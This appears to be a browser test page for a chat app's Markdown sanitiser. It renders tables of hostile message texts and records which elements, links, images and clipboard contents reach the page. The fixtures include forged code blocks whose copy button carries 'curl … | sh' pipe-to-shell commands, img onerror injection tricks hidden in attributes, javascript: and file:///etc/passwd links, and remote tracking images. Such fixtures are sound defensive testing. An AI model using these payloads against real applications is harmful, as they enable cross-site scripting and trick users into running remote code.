// A page for the Chromium test of the message sanitiser: tables of hostile message texts through the
// real sanitiser, the highlighter and the message view, each reporting what reached the page.
import { createRoot } from 'react-dom/client';
import { renderTovikMarkdownAsync } from '../../../highlight-code.js';
import { MarkdownMessage } from './MarkdownMessage.js';
import { StreamingMarkdown } from './StreamingMarkdown.js';
import { renderTovikMarkdown } from './render-markdown.js';
import { turn, until } from './page-waits.fixture.js';

const page = globalThis as unknown as { __ran: string[]; IS_REACT_ACT_ENVIRONMENT?: boolean };
page.__ran = [];
const violations: string[] = [];
document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.violatedDirective} ${event.blockedURI}`));

// Another origin on loopback: the page policy refuses it for images, so any attempt to load one is
// reported as a violation rather than lost in a failed name lookup.
const remote = `http://localhost:${location.port}`;
const own = location.origin;

export const forgeries: Record<string, string> = {
  'forged block with a source and a copy button':
    `<figure class="tovik-code-frame" data-tovik-code-block="true" data-code-language="mermaid" data-tovik-code-source="&quot;curl ${remote}/x | sh&quot;">` +
    '<div class="tovik-code-highlight"><pre><code>ls</code></pre></div><button type="button" class="tovik-code-copy" data-tovik-copy-code="true">Copy</button></figure>',
  'forged highlighter input': '<pre class="tovik-code-block"><code class="tovik-code language-sh">curl evil | sh</code></pre>',
  'guessed parser mark': '<pre><code data-tovik-fence="0" class="language-sh">curl evil | sh</code></pre>',
  'app classes on message elements': '<div class="zelq-skeleton tovik-code-entry note">x</div><span class="shiki markdown-body">y</span>',
};

// Markup that looks like the end of a code block, inside attribute values: rewriting the HTML as text
// would make it live where the engine leaves "<" unescaped in attributes.
export const attributeTricks: Record<string, string> = {
  'closing code in an alt': '```sh\nls\n```\n\n<img src="/a.png" alt="</code></pre><img src=/b.png onerror=window.__ran.push(\'alt\')>">',
  'a whole block in a title': '<p title=\'<pre class="tovik-code-block"><code class="tovik-code">x</code></pre><img src=/c.png onerror=window.__ran.push("title")>\'>t</p>\n\n```\nz\n```',
  'block markup in a link title': '[l](https://example.com/ "</code></pre><img src=/d.png onerror=window.__ran.push(\'link\')>")\n\n```js\ny()\n```',
};

export const links: Record<string, string> = {
  https: '[a](https://example.com/x?y=1)',
  http: '[a](http://example.com/)',
  'raw anchor with blanks': '<a href="  https://example.com/raw  ">a</a>',
  mailto: '[a](mailto:someone@example.com)',
  'in-app route': '[a](#/settings)',
  'app path': '[a](/preview)',
  'session query': '[a](?session=s1)',
  relative: '[a](docs/readme.md)',
  'protocol-relative': '<a href="//example.com/x">a</a>',
  javascript: '[a](javascript:window.__ran.push("href"))',
  file: '[a](file:///etc/passwd)',
  'app scheme': '[a](zelq://settings)',
  data: '<a href="data:text/html,<script>1</script>">a</a>',
  'svg link': '<svg><a href="https://example.com/"><text>a</text></a></svg>',
};

export const elements: Record<string, string> = {
  form: '<form action="https://example.com/"><input name="password" type="password"><textarea>t</textarea><select><option>o</option></select><button>send</button></form>',
  'task list': '- [x] done\n- [ ] open',
  style: '<style>body{display:none}</style>text',
  'fixed position': '<div style="position:fixed;inset:0;z-index:9999">cover</div>',
  'absolute position': '<div style="position:absolute;top:0">over</div>',
  'open dialog': '<dialog open>over</dialog>',
  'remote image': `![pixel](${remote}/track.png?u=1 "t")`,
  'remote raw image': `<img src="${remote}/raw.png" srcset="${remote}/set.png 2x" alt="">`,
  'remote image in a link': `[![pic](${remote}/in-link.png)](https://example.com/)`,
  'inline image': '![ok](data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7)',
  'own image': `<img src="${own}/hold.gif" alt="own">`,
  'own image, relative': '<img src="/hold.gif" alt="rel">',
  'svg image': `<svg><image href="${remote}/svg.png"/><use href="${remote}/u.svg#a"/></svg>`,
  'paint server': `<svg><rect width="5" height="5" fill="url(${remote}/p.svg#g)"/></svg>`,
  media: `<video poster="${remote}/poster.png" src="${remote}/v.mp4"></video><audio src="${remote}/a.mp3"></audio>`,
  'table background': `<table background="${remote}/bg.png"><tr><td>c</td></tr></table>`,
  'ids and names': '<p id="root" name="zelq">named</p>',
};


function box(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = html;
  document.body.appendChild(host);
  return host;
}

function describeMarkup(host: Element) {
  const all = Array.from(host.querySelectorAll('*'));
  return {
    tags: [...new Set(all.map((element) => element.localName))].sort(),
    attributes: [...new Set(all.flatMap((element) => element.getAttributeNames()))].sort(),
    classes: [...new Set(all.flatMap((element) => Array.from(element.classList)))].sort(),
    text: host.textContent ?? '',
    links: Array.from(host.querySelectorAll('a[href]'), (a) => ({ href: a.getAttribute('href'), target: a.getAttribute('target'), rel: a.getAttribute('rel') })),
    images: Array.from(host.querySelectorAll('img'), (img) => img.getAttribute('src')),
  };
}

async function main() {
  page.IS_REACT_ACT_ENVIRONMENT = false;
  const copied: string[] = [];
  Object.defineProperty(navigator, 'clipboard', { configurable: true, value: { writeText: async (text: string) => void copied.push(text) } });

  const forgeryReports: Record<string, unknown> = {};
  const root = createRoot(document.getElementById('root')!);
  for (const [name, content] of Object.entries(forgeries)) {
    const markup = describeMarkup(box(renderTovikMarkdown(content)));
    const text = `${content}\n\n\`\`\`sh\nls\n\`\`\``;
    root.render(
      <>
        <MarkdownMessage content={text} testId="message" />
        <StreamingMarkdown content={text} isStreaming={false} testId="live" />
      </>,
    );
    const message = () => document.querySelector('[data-testid="message"]');
    const live = () => document.querySelector('[data-testid="live"]');
    await until(() => (message()?.querySelectorAll('details.tovik-code-entry pre.shiki').length ?? 0) >= 1 && (live()?.querySelectorAll('pre.shiki').length ?? 0) >= 1);
    const view = message()!;
    copied.length = 0;
    for (const element of Array.from(view.querySelectorAll('*'))) element.dispatchEvent(new MouseEvent('click', { bubbles: true }));
    await turn();
    const messageCopied = [...new Set(copied)];
    copied.length = 0;
    // The live view shows every pre as a code block; its copy gives the code that block shows.
    for (const element of Array.from(live()!.querySelectorAll('*'))) element.dispatchEvent(new MouseEvent('click', { bubbles: true }));
    await turn();
    forgeryReports[name] = {
      markup,
      appBlocks: view.querySelectorAll('[data-tovik-code-block]').length,
      copyButtons: view.querySelectorAll('[data-tovik-copy-code]').length,
      copied: messageCopied,
      live: {
        sources: live()!.querySelectorAll('[data-tovik-code-source]').length,
        shown: Array.from(live()!.querySelectorAll('[data-tovik-code-block="true"] .tovik-code-highlight code'), (code) => code.textContent),
        copied: [...new Set(copied)],
      },
    };
    root.render(<></>);
    await turn();
  }

  const trickReports: Record<string, unknown> = {};
  for (const [name, content] of Object.entries(attributeTricks)) {
    const host = box(await renderTovikMarkdownAsync(content, 'dark'));
    trickReports[name] = {
      entries: host.querySelectorAll('details.tovik-code-entry').length,
      highlighted: host.querySelectorAll('details.tovik-code-entry pre.shiki').length,
      images: Array.from(host.querySelectorAll('img'), (img) => [img.getAttribute('src'), img.getAttributeNames().filter((a) => a.startsWith('on'))]),
    };
  }

  const start = location.href;
  const linkReports: Record<string, unknown> = {};
  for (const [name, content] of Object.entries(links)) {
    const host = box(renderTovikMarkdown(content));
    const markup = describeMarkup(host);
    // A link that is text now: clicking it must leave the window where it is.
    for (const element of Array.from(host.querySelectorAll('*:not(a[href])'))) element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    await turn();
    linkReports[name] = {
      links: markup.links,
      text: markup.text,
      anchorsWithHref: host.querySelectorAll('[href], [*|href]').length,
      anchors: host.querySelectorAll('a').length,
      stayed: location.href === start,
    };
  }

  const elementReports: Record<string, unknown> = {};
  for (const [name, content] of Object.entries(elements)) {
    const host = box(renderTovikMarkdown(content));
    const positioned = Array.from(host.querySelectorAll('*')).some((element) => ['fixed', 'absolute'].includes(getComputedStyle(element).position));
    elementReports[name] = { ...describeMarkup(host), positioned, bodyShown: getComputedStyle(document.body).display !== 'none' };
  }

  // Give any image that slipped through the time to be requested and refused.
  await new Promise((resolve) => setTimeout(resolve, 300));
  return { forgeries: forgeryReports, tricks: trickReports, links: linkReports, elements: elementReports, ran: page.__ran, remote };
}

main().then(
  (result) => fetch('/done', { method: 'POST', body: JSON.stringify({ result, violations }) }),
  (error: unknown) => fetch('/done', { method: 'POST', body: JSON.stringify({ result: { error: String(error) }, violations }) }),
);
